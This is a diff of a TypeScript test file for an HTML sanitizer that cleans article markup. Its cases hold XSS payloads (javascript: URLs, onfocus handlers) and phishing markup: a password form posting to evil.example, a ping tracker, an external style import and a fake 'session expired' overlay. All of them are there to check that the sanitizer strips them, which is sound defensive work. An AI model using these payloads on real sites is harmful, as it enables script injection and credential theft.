@@ -48,8 +48,9 @@ describe('sanitizeHtml', () => {
     ['an xlink:href script', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>', '<svg><a><text>x</text></a></svg>'],
     ['a use pointing at a data page', '<svg><use href="data:image/svg+xml,<svg onload=alert(1)>"/></svg>', '<svg><use /></svg>'],
     ['an xml:base script', '<svg xml:base="javascript:alert(1)//"><a href="x">x</a></svg>', '<svg><a href="x">x</a></svg>'],
-    ['a form action', '<form action="javascript:alert(1)"><button>x</button></form>', '<form><button>x</button></form>'],
-    ['a button formaction', '<button formaction="javascript:alert(1)">x</button>', '<button>x</button>'],
+    // No article needs a form or its fields: they go, their text stays.
+    ['a form action', '<form action="javascript:alert(1)"><button>x</button></form>', 'x'],
+    ['a button formaction', '<button formaction="javascript:alert(1)">x</button>', 'x'],
     ['a script address in an unknown attribute', '<p data-href="javascript:alert(1)">x</p>', '<p>x</p>'],
     ['an entity-split script address in a title', '<a title="java&#115;cript&#58;alert(1)" href="/a">x</a>', '<a href="/a">x</a>'],
     ['a vbscript link', '<a href="vbscript:msgbox(1)">x</a>', '<a>x</a>'],
@@ -69,6 +70,31 @@ describe('sanitizeHtml', () => {
     ['a fragment link inside an SVG', '<svg><a href="#ban-do"><text>bản đồ</text></a></svg>'],
   ] satisfies [string, string][])('keeps %s of an article', (_case, html) => {
     expect(sanitizeHtml(html)).toBe(html);
+  });
+
+  // What a deny-list kept: markup that runs no script but phishes, leaks or covers the page where the web
+  // view runs JavaScript without a frame sandbox.
+  it.each([
+    [
+      'a form posting elsewhere',
+      '<p>Đăng nhập lại</p><form action="https://evil.example/login" method="post"><input name="password" type="password"><button>Gửi</button></form>',
+      '<p>Đăng nhập lại</p>Gửi',
+    ],
+    ['a link aimed at the top window', '<a href="https://dorvan.vn/" target="_top">x</a>', '<a href="https://dorvan.vn/">x</a>'],
+    ['a link aimed at a new window', '<a href="https://dorvan.vn/" target="_blank" rel="noopener">x</a>', '<a href="https://dorvan.vn/" target="_blank" rel="noopener">x</a>'],
+    ['a ping on a link', '<a href="/a" ping="https://evil.example/track">x</a>', '<a href="/a">x</a>'],
+    ['an external style sheet', '<style>@import url("https://evil.example/x.css");p{color:red}</style>', '<style>p{color:red}</style>'],
+    ['autofocus on a field', '<input autofocus onfocus="alert(1)" value="x"><p>y</p>', '<p>y</p>'],
+    [
+      'a full-screen fixed overlay',
+      '<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:#fff">Phiên đã hết hạn</div>',
+      '<div style="top:0;left:0;width:100%;height:100%;background:#fff">Phiên đã hết hạn</div>',
+    ],
+    ['a fixed box in a style block', '<style>.x{position: fixed; top:0}</style>', '<style>.x{ top:0}</style>'],
+    ['an unknown element with an odd attribute', '<marquee behavior="alternate" data-x="1">tin</marquee>', 'tin'],
+    ['a select with its options', '<select><option>Hà Nội</option></select>ok', 'ok'],
+  ] satisfies [string, string, string][])('keeps nothing of %s but the article\'s own text', (_case, html, expected) => {
+    expect(sanitizeHtml(html)).toBe(expected);
   });
 
   it('keeps a style block from closing itself early', () => {
